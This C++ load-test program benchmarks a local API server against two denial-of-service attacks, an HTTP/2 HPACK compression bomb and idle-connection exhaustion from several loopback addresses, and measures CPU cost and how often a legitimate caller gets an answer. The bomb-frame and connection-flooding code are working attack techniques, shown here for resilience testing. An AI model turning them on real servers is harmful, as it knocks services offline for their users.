// What two attacks on the local API cost an authorized caller, against the real server
// (api_load_server, plain HTTP on 127.0.0.1, 1,024 descriptors as on a default desktop):
//   hpack  128 connections each enter one 4 KB header into their HPACK table, then send HEADERS
//          frames of 16,000 one-byte references to it, under 1 MB/s in all; a connection the
//          server ends is opened again.
//   cap    three local addresses (127.0.0.2 to .4) each hold 520 idle connections, opening a new
//          one half a second after the server closes one.
// Meanwhile the caller opens a new connection every 200 ms from 127.0.0.1 and asks for
// GET /v1/scans with the token. For each attack the program prints the server's CPU (cores busy:
// user and system time of all its threads over the run, divided by the run's length) and the
// share of the caller's requests answered within 1 s.
//   bench_api_abuse <api_load_server> [seconds per attack] [server cpus] [client cpus]
// The cpu lists are taskset's ("6,7", "2-5"); the server runs with two worker threads.
#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <poll.h>
#include <sched.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <cerrno>
#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

namespace {

using Clock = std::chrono::steady_clock;
using namespace std::chrono_literals;

constexpr const char* kToken = "bench-token-0123456789abcdef0123";

cpu_set_t parse_cpus(const std::string& list) {
  cpu_set_t set;
  CPU_ZERO(&set);
  std::stringstream in(list);
  std::string part;
  while (std::getline(in, part, ',')) {
    const auto dash = part.find('-');
    const int first = std::stoi(part.substr(0, dash));
    const int last = dash == std::string::npos ? first : std::stoi(part.substr(dash + 1));
    for (int cpu = first; cpu <= last; ++cpu) CPU_SET(cpu, &set);
  }
  return set;
}

// The server in a child process of its own, so that its CPU time is its own.
class Server {
 public:
  Server(const std::string& program, const std::filesystem::path& data_dir, const cpu_set_t& cpus) {
    int in[2], out[2];
    if (pipe(in) != 0 || pipe(out) != 0) std::abort();
    pid_ = fork();
    if (pid_ == 0) {
      rlimit limit{1024, 1024};
      getrlimit(RLIMIT_NOFILE, &limit);
      limit.rlim_cur = 1024;
      setrlimit(RLIMIT_NOFILE, &limit);
      sched_setaffinity(0, sizeof cpus, &cpus);
      dup2(in[0], 0);
      dup2(out[1], 1);
      close(in[1]);
      close(out[0]);
      execl(program.c_str(), program.c_str(), data_dir.c_str(), kToken, "2", static_cast<char*>(nullptr));
      _exit(127);
    }
    close(in[0]);
    close(out[1]);
    stdin_ = in[1];
    std::string line;
    char c;
    while (read(out[0], &c, 1) == 1 && c != '\n') line += c;
    close(out[0]);
    port_ = static_cast<std::uint16_t>(std::atoi(line.c_str()));
    if (port_ == 0) {
      std::fprintf(stderr, "the server did not start\n");
      std::exit(1);
    }
  }
  ~Server() {
    close(stdin_);  // the server serves until its input closes
    kill(pid_, SIGTERM);
    waitpid(pid_, nullptr, 0);
  }
  std::uint16_t port() const { return port_; }
  // User and system time of every thread, in seconds.
  double cpu_seconds() const {
    std::ifstream stat("/proc/" + std::to_string(pid_) + "/stat");
    std::string text((std::istreambuf_iterator<char>(stat)), {});
    std::istringstream fields(text.substr(text.rfind(')') + 2));
    std::string field;
    long long utime = 0, stime = 0;
    for (int i = 3; fields >> field; ++i) {
      if (i == 14) utime = std::stoll(field);
      if (i == 15) {
        stime = std::stoll(field);
        break;
      }
    }
    return static_cast<double>(utime + stime) / static_cast<double>(sysconf(_SC_CLK_TCK));
  }

 private:
  pid_t pid_ = -1;
  int stdin_ = -1;
  std::uint16_t port_ = 0;
};

sockaddr_in address_of(const char* ip, std::uint16_t port) {
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_port = htons(port);
  inet_pton(AF_INET, ip, &a.sin_addr);
  return a;
}

// A non-blocking connection from `source` to the server; -1 when no socket could be made.
int open_connection(const char* source, std::uint16_t port) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
  if (fd < 0) return -1;
  const sockaddr_in from = address_of(source, 0);
  const sockaddr_in to = address_of("127.0.0.1", port);
  if (bind(fd, reinterpret_cast<const sockaddr*>(&from), sizeof from) != 0 ||
      (connect(fd, reinterpret_cast<const sockaddr*>(&to), sizeof to) != 0 && errno != EINPROGRESS)) {
    close(fd);
    return -1;
  }
  return fd;
}

// The caller: one request per new connection every 200 ms; answered means the whole status line
// arrived within 1 s of starting to connect.
struct CallerFigures {
  int asked = 0;
  int answered_in_time = 0;
};

CallerFigures run_caller(std::uint16_t port, std::chrono::seconds length) {
  CallerFigures figures;
  const std::string request = "GET /v1/scans HTTP/1.1\r\nHost: 127.0.0.1\r\nAuthorization: Bearer " +
                              std::string(kToken) + "\r\nConnection: close\r\n\r\n";
  const auto end = Clock::now() + length;
  auto next = Clock::now();
  while (Clock::now() < end) {
    std::this_thread::sleep_until(next);
    next += 200ms;
    ++figures.asked;
    const auto started = Clock::now();
    const auto deadline = started + 1s;
    const int fd = open_connection("127.0.0.1", port);
    if (fd < 0) continue;
    bool sent = false;
    std::string answer;
    while (Clock::now() < deadline) {
      pollfd p{fd, static_cast<short>(sent ? POLLIN : POLLOUT), 0};
      const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - Clock::now()).count();
      if (poll(&p, 1, static_cast<int>(std::max<long long>(left, 1))) <= 0) continue;
      if (!sent) {
        if (send(fd, request.data(), request.size(), MSG_NOSIGNAL) != static_cast<ssize_t>(request.size())) break;
        sent = true;
        continue;
      }
      char buffer[4096];
      const ssize_t n = recv(fd, buffer, sizeof buffer, 0);
      if (n <= 0) break;
      answer.append(buffer, static_cast<std::size_t>(n));
      if (answer.find("\r\n") != std::string::npos) {
        if (answer.starts_with("HTTP/1.1 200")) ++figures.answered_in_time;
        break;
      }
    }
    close(fd);
  }
  return figures;
}

// ---- the HPACK bomb ------------------------------------------------------------------------

std::string frame(std::uint8_t type, std::uint8_t flags, std::uint32_t stream, const std::string& payload) {
  std::string out;
  const std::size_t n = payload.size();
  out += static_cast<char>(n >> 16);
  out += static_cast<char>(n >> 8);
  out += static_cast<char>(n);
  out += static_cast<char>(type);
  out += static_cast<char>(flags);
  out += static_cast<char>(stream >> 24);
  out += static_cast<char>(stream >> 16);
  out += static_cast<char>(stream >> 8);
  out += static_cast<char>(stream);
  return out + payload;
}

constexpr std::uint8_t kHeaders = 1, kSettings = 4;
constexpr std::uint8_t kEndStream = 1, kAck = 1, kEndHeaders = 4;
// :method GET, :scheme http, :path / (static table entries 2, 6 and 4).
const std::string kRequestLine = "\x82\x86\x84";

// The opening: preface, empty SETTINGS, then stream 1 entering "x-bomb: a...a" (4,000 bytes)
// into the table as dynamic entry 62 (literal with incremental indexing, new name).
std::string bomb_opening() {
  std::string block = kRequestLine;
  block += '\x40';
  block += '\x06';
  block += "x-bomb";
  block += "\x7f\xa1\x1e";  // 4,000 as an HPACK integer with a 7-bit prefix
  block += std::string(4000, 'a');
  return std::string("PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n") + frame(kSettings, 0, 0, "") +
         frame(kHeaders, kEndHeaders | kEndStream, 1, block);
}

// One request whose header list names the entry 16,000 times: 64 MB once decoded.
std::string bomb_frame(std::uint32_t stream) {
  return frame(kHeaders, kEndHeaders | kEndStream, stream, kRequestLine + std::string(16000, '\xbe'));
}

struct Attacker {
  int fd = -1;
  std::string outbox;
  bool acknowledged = false;
  std::uint32_t next_stream = 3;
  Clock::time_point reopen_at{};
};

// Connections that send what they are given and drop what comes back; a closed one is opened
// again after `reopen_delay`.
class AttackerSet {
 public:
  AttackerSet(std::uint16_t port, std::vector<const char*> sources, std::chrono::milliseconds reopen_delay)
      : port_(port), sources_(std::move(sources)), reopen_delay_(reopen_delay), attackers_(sources_.size()) {}
  ~AttackerSet() {
    for (auto& a : attackers_)
      if (a.fd >= 0) close(a.fd);
  }

  // Opens what is due; answers the indexes of connections opened just now.
  std::vector<std::size_t> reopen() {
    std::vector<std::size_t> opened;
    const auto now = Clock::now();
    for (std::size_t i = 0; i < attackers_.size(); ++i) {
      Attacker& a = attackers_[i];
      if (a.fd >= 0 || now < a.reopen_at) continue;
      a = Attacker{};
      a.fd = open_connection(sources_[i], port_);
      if (a.fd < 0) {
        a.reopen_at = now + reopen_delay_;
      } else {
        opened.push_back(i);
      }
    }
    return opened;
  }

  // Sends what waits, drains what came, notes closed connections; waits up to `wait`.
  void pump(std::chrono::milliseconds wait, bool acknowledge_settings) {
    std::vector<pollfd> polls;
    std::vector<std::size_t> index;
    for (std::size_t i = 0; i < attackers_.size(); ++i) {
      if (attackers_[i].fd < 0) continue;
      polls.push_back({attackers_[i].fd, static_cast<short>(POLLIN | (attackers_[i].outbox.empty() ? 0 : POLLOUT)), 0});
      index.push_back(i);
    }
    if (polls.empty()) {
      std::this_thread::sleep_for(wait);
      return;
    }
    if (poll(polls.data(), polls.size(), static_cast<int>(wait.count())) <= 0) return;
    for (std::size_t k = 0; k < polls.size(); ++k) {
      Attacker& a = attackers_[index[k]];
      if (polls[k].revents & (POLLIN | POLLHUP | POLLERR)) {
        char buffer[16384];
        const ssize_t n = recv(a.fd, buffer, sizeof buffer, 0);
        if (n == 0 || (n < 0 && errno != EAGAIN)) {
          drop(a);
          continue;
        }
        if (n > 0 && acknowledge_settings && !a.acknowledged) {
          a.acknowledged = true;  // the server's SETTINGS came first
          a.outbox += frame(kSettings, kAck, 0, "");
        }
      }
      if (!a.outbox.empty() && (polls[k].revents & POLLOUT)) flush(a);
    }
  }

  Attacker& operator[](std::size_t i) { return attackers_[i]; }
  std::size_t size() const { return attackers_.size(); }
  std::size_t open_count() const {
    std::size_t n = 0;
    for (const auto& a : attackers_) n += a.fd >= 0;
    return n;
  }

  void flush(Attacker& a) {
    const ssize_t n = send(a.fd, a.outbox.data(), a.outbox.size(), MSG_NOSIGNAL);
    if (n > 0) a.outbox.erase(0, static_cast<std::size_t>(n));
    if (n < 0 && errno != EAGAIN) drop(a);
  }

 private:
  void drop(Attacker& a) {
    close(a.fd);
    a.fd = -1;
    a.reopen_at = Clock::now() + reopen_delay_;
  }

  std::uint16_t port_;
  std::vector<const char*> sources_;
  std::chrono::milliseconds reopen_delay_;
  std::vector<Attacker> attackers_;
};

// 128 bombers sharing 900 KB/s: each byte sent, openings included, spends from one budget.
void run_hpack_bomb(std::uint16_t port, const std::atomic<bool>& stop) {
  AttackerSet set(port, std::vector<const char*>(128, "127.0.0.1"), 100ms);
  const std::string opening = bomb_opening();
  constexpr double bytes_per_second = 900'000;
  double budget = 0;
  auto last = Clock::now();
  std::size_t turn = 0;
  while (!stop) {
    const auto now = Clock::now();
    budget = std::min(budget + std::chrono::duration<double>(now - last).count() * bytes_per_second, 64'000.0);
    last = now;
    for (std::size_t i : set.reopen()) {
      set[i].outbox = opening;
      budget -= static_cast<double>(opening.size());
    }
    for (std::size_t tries = 0; tries < set.size() && budget > 16'012; ++tries, ++turn) {
      Attacker& a = set[turn % set.size()];
      if (a.fd < 0 || !a.acknowledged || !a.outbox.empty()) continue;
      a.outbox = bomb_frame(a.next_stream);
      a.next_stream += 2;
      budget -= static_cast<double>(a.outbox.size());
      set.flush(a);
    }
    set.pump(5ms, true);
  }
}

// Three addresses, 520 idle connections each.
void run_three_addresses(std::uint16_t port, const std::atomic<bool>& stop) {
  std::vector<const char*> sources;
  for (const char* source : {"127.0.0.2", "127.0.0.3", "127.0.0.4"}) sources.insert(sources.end(), 520, source);
  AttackerSet set(port, sources, 500ms);
  while (!stop) {
    set.reopen();
    set.pump(20ms, false);
  }
}

template <class Attack>
void measure(const char* name, const std::string& server_program, const cpu_set_t& server_cpus,
             const cpu_set_t& client_cpus, std::chrono::seconds length, Attack attack) {
  const std::filesystem::path dir =
      std::filesystem::temp_directory_path() / ("veydrin-abuse-" + std::to_string(getpid()));
  std::filesystem::create_directories(dir);
  {
    Server server(server_program, dir, server_cpus);
    sched_setaffinity(0, sizeof client_cpus, &client_cpus);
    std::atomic<bool> stop{false};
    std::thread attacker([&] { attack(server.port(), stop); });
    std::this_thread::sleep_for(3s);  // the attack takes hold
    const double cpu_before = server.cpu_seconds();
    const auto started = Clock::now();
    const CallerFigures figures = run_caller(server.port(), length);
    const double seconds = std::chrono::duration<double>(Clock::now() - started).count();
    const double cores = (server.cpu_seconds() - cpu_before) / seconds;
    stop = true;
    attacker.join();
    std::printf("%-6s server CPU %.2f cores; authorized caller answered within 1 s: %d of %d (%.0f%%)\n", name, cores,
                figures.answered_in_time, figures.asked, 100.0 * figures.answered_in_time / std::max(figures.asked, 1));
    std::fflush(stdout);
  }
  std::filesystem::remove_all(dir);
}

}  // namespace

int main(int argc, char** argv) {
  if (argc < 2) {
    std::fprintf(stderr, "usage: bench_api_abuse <api_load_server> [seconds] [server cpus] [client cpus]\n");
    return 2;
  }
  const std::string server = argv[1];
  const std::chrono::seconds length(argc > 2 ? std::atoi(argv[2]) : 20);
  const cpu_set_t server_cpus = parse_cpus(argc > 3 ? argv[3] : "6,7");
  const cpu_set_t client_cpus = parse_cpus(argc > 4 ? argv[4] : "2-5");
  rlimit limit{};
  getrlimit(RLIMIT_NOFILE, &limit);
  if (limit.rlim_max < 4096) {
    std::fprintf(stderr, "skipped: the three-address attack needs 4096 descriptors, the limit is %llu\n",
                 static_cast<unsigned long long>(limit.rlim_max));
    return 0;
  }
  limit.rlim_cur = limit.rlim_max;
  setrlimit(RLIMIT_NOFILE, &limit);
  signal(SIGPIPE, SIG_IGN);
  measure("hpack", server, server_cpus, client_cpus, length, run_hpack_bomb);
  measure("cap", server, server_cpus, client_cpus, length, run_three_addresses);
  return 0;
}
